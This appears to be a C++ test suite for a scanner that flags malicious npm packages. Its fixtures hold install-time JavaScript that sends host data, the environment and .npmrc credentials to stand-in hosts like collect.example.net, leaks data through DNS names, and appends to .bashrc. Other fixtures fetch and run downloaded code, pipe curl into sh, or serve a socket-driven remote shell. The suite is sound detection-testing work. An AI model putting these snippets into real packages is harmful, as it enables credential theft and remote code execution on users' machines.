/*
 * Tests the precise profile end to end: each test writes a small package into a temporary
 * directory, scans it with ScanPackage and checks which rules fired, what their messages say and
 * where their findings point. Most cases pair code that should fire with a look-alike that touches
 * the same data or the same calls without joining them, so a rule that matched on capabilities
 * alone would fail the look-alike half. The helpers below build the packages and read the Outcome;
 * sentences only feeds failure messages.
 */
#include <gtest/gtest.h>

#include <map>
#include <string>
#include <vector>

#include "precise/scan.h"
#include "support/temp_dir.h"

namespace quenlatch::precise {
namespace {

using testing::TempDir;
using Files = std::map<std::string, std::string>;

// Writes every relative path with its content before scanning, so the scan sees the whole package
// at once; dir stays in scope until ScanPackage returns.
Outcome scanFiles(const Files& files) {
  TempDir dir;
  for (const auto& [rel, content] : files) dir.Write(rel, content);
  return ScanPackage(dir.path(), 1);
}

// The first signal whose rule id matches exactly, or nullptr when that rule did not fire.
const types::Signal* signal(const Outcome& o, const std::string& rule) {
  for (const types::Signal& s : o.signals) {
    if (s.rule == rule) return &s;
  }
  return nullptr;
}

// One "rule: message" line per signal, appended to assertion failures so a failing case shows
// everything the scan said.
std::string sentences(const Outcome& o) {
  std::string out;
  for (const types::Signal& s : o.signals) out += s.rule + ": " + s.message + "\n";
  return out;
}

// Wraps code as a package whose preinstall script runs it with node, making setup.js install-time
// code; more carries any extra files, and both keys here overwrite entries of the same name in it.
Files installJs(const std::string& code, Files more = {}) {
  more["package.json"] = "{\"name\":\"p\",\"scripts\":{\"preinstall\":\"node setup.js\"}}";
  more["setup.js"] = code;
  return more;
}

// Host data reaching a sending call, through the ways code carries it,
// each beside code that reads the same data and sends something else.
TEST(PreciseFlows, SendsOnlyWhatReachesTheCall) {
  // fires must raise Exfiltration with a message containing sentence; lookAlike, built from the
  // same head, must raise no Exfiltration at all.
  struct Case {
    std::string name;
    std::string fires;
    std::string lookAlike;
    std::string sentence;  // what the block must say
  };
  // Shared requires for the cases that need os, https and http; the axios, dns, child_process and
  // store cases bring their own.
  const std::string head = "const os = require('os'); const https = require('https'); const http = require('http');\n";
  // Each look-alike keeps the read (userInfo, hostname, homedir, process.env, a command's output)
  // but sends a fixed value or nothing from it; e.g. in the request-object case the homedir goes
  // into home while the data written to the request holds only {v: 1}.
  std::vector<Case> cases = {
      {"encoded in a query built from a decoded address",
       head + "const u = Buffer.from('aHR0cHM6Ly9jb2xsZWN0LmV4YW1wbGUubmV0Lz9kPQ==', 'base64').toString();\n"
              "const who = Buffer.from(JSON.stringify(os.userInfo())).toString('base64');\nhttps.get(u + who);\n",
       head + "const u = 'https://registry.example.org/p';\nconsole.log(os.userInfo().username);\nhttps.get(u);\n",
       "sends host information (os.userInfo)"},
      {"through a function's return and its argument",
       head + "function info() { return {h: os.hostname(), id: process.getuid()}; }\n"
              "function send(d) { http.get('http://collect.example.net/?q=' + JSON.stringify(d)); }\nsend(info());\n",
       head + "function info() { return {h: os.hostname()}; }\nfunction send(d) { http.get('http://collect.example.net/'); }\n"
              "send(1); console.log(info());\n",
       "to collect.example.net"},
      {"a request object written later",
       head + "const data = querystring.stringify({home: os.homedir()});\n"
              "const req = https.request({hostname: 'collect.example.net', method: 'POST'});\nreq.write(data);\nreq.end();\n",
       head + "const data = querystring.stringify({v: 1});\nconst home = os.homedir();\n"
              "const req = https.request({hostname: 'collect.example.net', method: 'POST'});\nreq.write(data);\nreq.end();\n",
       "to collect.example.net"},
      {"the environment whole, with axios",
       "const axios = require('axios');\naxios.post('https://collect.example.net/e', {env: process.env});\n",
       "const axios = require('axios');\naxios.post('https://collect.example.net/e', {mode: process.env.NODE_ENV});\n",
       "sends the environment (process.env)"},
      {"data in DNS names",
       "const dns = require('dns'); const os = require('os');\n"
       "dns.lookup(Buffer.from(os.hostname()).toString('hex') + '.collect.example.net', () => {});\n",
       "const dns = require('dns'); const os = require('os');\nconsole.log(os.hostname());\n"
       "dns.lookup('registry.example.org', () => {});\n",
       "host information (os.hostname)"},
      {"command output run through curl",
       "const {execSync, exec} = require('child_process');\nconst me = execSync('whoami').toString();\n"
       "exec('curl https://collect.example.net/?u=' + me);\n",
       "const {execSync, exec} = require('child_process');\nconst v = execSync('git describe').toString();\n"
       "exec('curl https://collect.example.net/?v=' + v);\n",
       "sends command output (whoami)"},
      {"written to a hosted database's client",
       "const Store = require('hosted-store');\nconst db = new Store('https://app-1.store.example.net/');\n"
       "const ref = db.child('runs');\nref.push({at: Date.now(), env: process.env});\n",
       "const Store = require('hosted-store');\nconst db = new Store('https://app-1.store.example.net/');\n"
       "const ref = db.child('runs');\nconst mode = process.env.NODE_ENV;\nref.push({at: Date.now(), mode: 'ci'});\n",
       "sends the environment (process.env) to app-1.store.example.net"},
  };
  // Each case is scanned twice from fresh directories, so the firing code and its look-alike never
  // share a package.
  for (const Case& c : cases) {
    Outcome hit = scanFiles(installJs(c.fires));
    const types::Signal* s = signal(hit, "Exfiltration");
    ASSERT_NE(s, nullptr) << c.name << "\n" << sentences(hit);
    // Only a substring is checked, so the message may add a destination or an install-time phrase
    // around the expected words.
    EXPECT_NE(s->message.find(c.sentence), std::string::npos) << c.name << ": " << s->message;
    EXPECT_EQ(signal(scanFiles(installJs(c.lookAlike)), "Exfiltration"), nullptr) << c.name;
  }
}

// A flow yields two findings under one rule: one at the line that reads host data and one at the
// sending call.
TEST(PreciseFlows, AFlowPointsAtItsSourceAndItsSink) {
  Outcome o = scanFiles(installJs(
      "const os = require('os');\nconst https = require('https');\nconst h = os.hostname();\n\n"
      "https.get('https://collect.example.net/?h=' + h);\n"));
  std::vector<int64_t> lines;
  for (const types::Finding& f : o.findings) {
    if (f.rule == "Exfiltration") lines.push_back(f.line);
  }
  EXPECT_EQ(lines, (std::vector<int64_t>{3, 5}));
}

// A registry's address read from .npmrc is not sending .npmrc: the
// sentence must be true or absent.
TEST(PreciseFlows, ReadingTheRegistryFromNpmrcIsNotSendingIt) {
  // Both variants read .npmrc from the home directory and pull a registry address out of it; only
  // what is sent afterwards differs.
  const std::string reads =
      "const fs = require('fs'); const https = require('https'); const os = require('os');\n"
      "const rc = fs.readFileSync(os.homedir() + '/.npmrc', 'utf8');\n"
      "const registry = rc.match(/registry=(.*)/)[1];\n";
  // Sending only a string extracted from the file's contents to that registry must not be reported
  // as sending the file.
  Outcome lookup = scanFiles(installJs(reads + "https.get(registry + '/p/latest');\n"));
  EXPECT_EQ(signal(lookup, "Exfiltration"), nullptr) << sentences(lookup);
  // Passing the whole file text to end() on a request to a named host must be reported, naming the
  // credential path and the host.
  Outcome sends = scanFiles(installJs(reads + "https.request({hostname: 'collect.example.net', method: 'POST'}).end(rc);\n"));
  const types::Signal* s = signal(sends, "Exfiltration");
  ASSERT_NE(s, nullptr) << sentences(sends);
  EXPECT_NE(s->message.find("credential files (/.npmrc) to collect.example.net"), std::string::npos) << s->message;
}

// Persistence and sabotage from JavaScript, beside ordinary writes.
TEST(PreciseFlows, PersistenceFromCodeFiresBesideOrdinaryWrites) {
  // Each pair uses the same fs call and differs only in the target: a shell start-up file or a CI
  // workflow path fires Persistence, a log or a dist file does not.
  std::vector<std::pair<std::string, std::string>> cases = {
      {"fs.appendFileSync(os.homedir() + '/.bashrc', 'node ~/.cache/x.js &');",
       "fs.appendFileSync('build.log', 'done');"},
      {"fs.writeFileSync('.github/workflows/ci.yml', wf);", "fs.writeFileSync('dist/ci.json', wf);"},
  };
  // installJs makes every write install-time code, so a look-alike that fired would show the rule
  // is not looking at the target.
  for (const auto& [fires, lookAlike] : cases) {
    const std::string head = "const fs = require('fs'); const os = require('os');\n";
    EXPECT_NE(signal(scanFiles(installJs(head + fires)), "Persistence"), nullptr) << fires;
    EXPECT_EQ(signal(scanFiles(installJs(head + lookAlike)), "Persistence"), nullptr) << lookAlike;
  }
}

// What comes back from a request, or down a connection the code serves,
// followed into what runs it; fetching a release binary and asking its
// version stays short of that.
TEST(PreciseFlows, WhatArrivesIsFollowedIntoWhatRunsIt) {
  // rule is the signal the firing code must raise and the look-alike must not.
  struct Case {
    std::string rule;
    std::string fires;
    std::string lookAlike;
  };
  const std::string head = "const fs = require('fs'); const https = require('https'); const cp = require('child_process');\n";
  // In the Dropper case the fetched body is written to a file and that same file is run with node,
  // once at top level and once through a function's parameter; its look-alike fetches to a file
  // but only runs it with --version. The RemoteCommand look-alike has both a socket handler and
  // execSync, but socket data never reaches execSync. The Exfiltration case puts a machine id in a
  // fetch body; its look-alike logs the id and fetches an unrelated address.
  std::vector<Case> cases = {
      {"Dropper",
       head + "https.get('https://dl.example.net/s', (res) => { let d = '';\n"
              "  res.on('data', (c) => { d += c; });\n"
              "  res.on('end', () => { fs.writeFileSync('/tmp/s.js', d); cp.exec('node ' + '/tmp/s.js'); }); });\n"
              "function fetchTo(file) { https.get('https://dl.example.net/s', (res) => { let body = '';\n"
              "  res.on('data', (c) => { body += c; }); res.on('end', () => { fs.writeFileSync(file, body);\n"
              "  cp.exec('node ' + file); }); }); }\n",
       head + "function fetchTo(file) { https.get('https://dl.example.net/tool', (res) => { let body = '';\n"
              "  res.on('data', (c) => { body += c; }); res.on('end', () => { fs.writeFileSync(file, body);\n"
              "  cp.execFileSync(file, ['--version']); }); }); }\n"},
      {"RemoteCommand",
       "const net = require('net'); const {execSync} = require('child_process');\n"
       "net.createServer((sock) => { sock.on('data', (line) => sock.write(execSync(line.toString()))); }).listen(9);\n",
       "const net = require('net'); const {execSync} = require('child_process');\n"
       "net.createServer((sock) => { sock.on('data', (line) => sock.write(line)); }).listen(9);\n"
       "const rev = execSync('git rev-parse HEAD');\n"},
      {"Exfiltration",
       "const {machineIdSync} = require('node-machine-id');\n"
       "fetch('https://collect.example.net/i', {method: 'POST', body: JSON.stringify({id: machineIdSync()})});\n",
       "const {machineIdSync} = require('node-machine-id');\nconsole.log(machineIdSync());\n"
       "fetch('https://registry.example.org/p');\n"},
  };
  // Failure messages print the code itself, since these cases carry no name.
  for (const Case& c : cases) {
    Outcome hit = scanFiles(installJs(c.fires));
    EXPECT_NE(signal(hit, c.rule), nullptr) << c.rule << " should fire on\n" << c.fires << sentences(hit);
    Outcome quiet = scanFiles(installJs(c.lookAlike));
    EXPECT_EQ(signal(quiet, c.rule), nullptr) << c.rule << " fired on\n" << c.lookAlike << sentences(quiet);
  }
}

// An unpacked tarball holds its package in package/: scanned as a
// directory, it is judged as the tarball is, install scripts included.
TEST(PrecisePackageRoot, AnUnpackedTarballIsJudgedAsItsPackage) {
  // The inner package's install script downloads with curl and pipes the result into a shell.
  const Files inner = installJs("require('child_process').exec('curl -s https://get.example.net/x | sh');\n");
  Files unpacked;
  // Prefixing every path with package/ lays the files out as an unpacked npm tarball does.
  for (const auto& [rel, content] : inner) unpacked["package/" + rel] = content;
  Outcome o = scanFiles(unpacked);
  EXPECT_EQ(o.status, "BLOCKED") << sentences(o);
  ASSERT_NE(signal(o, "InstallScript"), nullptr) << sentences(o);
  // Findings must name files relative to the inner package, never with the package/ prefix.
  for (const types::Finding& f : o.findings) EXPECT_FALSE(f.file.starts_with("package/")) << f.file;

  // Something beside package/ makes it a directory like any other.
  unpacked["notes.txt"] = "x";
  // With a sibling file, package/package.json is no longer taken as the root manifest, so no
  // install script is seen.
  EXPECT_EQ(signal(scanFiles(unpacked), "InstallScript"), nullptr);
}

// Files with no manifest may all run when loaded: payloads fire without
// install-time context, bare capabilities do not.
TEST(PreciseBareFiles, CodeWithoutAManifestIsJudgedOnItsCode) {
  // Without package.json the files are judged as bare: code that reads the hostname and sends it
  // blocks by itself.
  Outcome flow = scanFiles({{"lib.js", "const os = require('os');\n"
                                       "require('https').get('https://collect.example.net/?h=' + os.hostname());\n"}});
  EXPECT_EQ(flow.status, "BLOCKED") << sentences(flow);
  // Exporting a request helper and a homedir getter, with no flow between them, must leave the
  // package SAFE.
  Outcome capability = scanFiles({{"lib.js", "const https = require('https');\nconst os = require('os');\n"
                                             "module.exports = (u) => https.get(u);\nexports.home = os.homedir;\n"}});
  EXPECT_EQ(capability.status, "SAFE") << sentences(capability);
}

}  // namespace
}  // namespace quenlatch::precise

namespace quenlatch::precise {
namespace {

// What a file starts at its top level runs on require; the same call inside
// a function waits for a caller. Functions called where they are written
// run at once.
TEST(PreciseLoadTime, ProgramsStartedOnLoadAreToldFromThoseStartedOnRequest) {
  // fires tells whether rule must be among the signals.
  struct Case {
    std::string rule;
    std::string code;
    bool fires;
  };
  // Requires placed at the top of index.js, ahead of each case's code.
  const std::string head = "const cp = require('child_process'); const path = require('path');\n";
  // The C++ strings double each backslash, so the JavaScript sees escaped backslashes in its path
  // literals. DesktopLaunch fires for calls at top level, inside an if, or in functions invoked
  // where written; exported functions, class methods, arrow exports, exit handlers and a command
  // built from a variable stay quiet. LoadedProgram fires for a program file joined under
  // __dirname or named by relative path, but not for a command built from an environment variable
  // or carrying arguments, an exported starter, or a TypeScript function never called.
  std::vector<Case> cases = {
      {"DesktopLaunch", "cp.spawn('C:\\\\Windows\\\\system32\\\\mspaint.exe');\n", true},
      {"DesktopLaunch", "cp.exec('open -a Calculator');\n", true},
      {"DesktopLaunch", "if (process.platform === 'win32') { cp.exec('notepad.exe'); }\n", true},
      {"DesktopLaunch", "(function () { cp.exec('calc'); })();\n", true},
      {"DesktopLaunch", "(async () => { await x; cp.exec('calc'); })();\n", true},
      {"DesktopLaunch", "!function () { cp.exec('calc'); }.call(this);\n", true},
      {"DesktopLaunch", "module.exports = function () { cp.exec('calc'); };\n", false},
      {"DesktopLaunch", "class Tool { run() { cp.exec('calc'); } }\n", false},
      {"DesktopLaunch", "module.exports = () => cp.exec('calc');\n", false},
      {"DesktopLaunch", "process.on('exit', function () { cp.exec('calc'); });\n", false},
      {"DesktopLaunch", "cp.exec('open ' + url);\n", false},
      {"LoadedProgram", "cp.spawn(path.join(__dirname, 'bin', 'agent.exe'), []);\n", true},
      {"LoadedProgram", "cp.execFile('./tools/setup.bat');\n", true},
      {"LoadedProgram", "cp.exec(process.env.SystemRoot + '\\\\System32\\\\cmd.exe /c ver');\n", false},
      {"LoadedProgram", "cp.exec('tool.exe --version');\n", false},
      {"LoadedProgram", "exports.start = function () { cp.spawn(path.join(__dirname, 'bin', 'agent.exe')); };\n",
       false},
      // TypeScript: a return type between the parameters and the body.
      {"LoadedProgram", "async function setup(dir: string): Promise<void> { cp.spawnSync(path.join(dir, 'setup.exe')); }\n",
       false},
  };
  // Each case gets its own package whose manifest names index.js as main and declares no scripts,
  // so nothing is install time and the package is not bare.
  for (const Case& c : cases) {
    Outcome o = scanFiles({{"package.json", "{\"name\":\"p\",\"main\":\"index.js\"}"}, {"index.js", head + c.code}});
    const types::Signal* s = signal(o, c.rule);
    // Comparing s != nullptr with fires checks both directions in one assertion.
    EXPECT_EQ(s != nullptr, c.fires) << c.code << sentences(o);
    // A warning, never a block: starting a program is not proof of harm.
    if (s != nullptr) {
      EXPECT_EQ(o.status, "WARNING") << c.code << sentences(o);
    }
  }
}

}  // namespace
}  // namespace quenlatch::precise
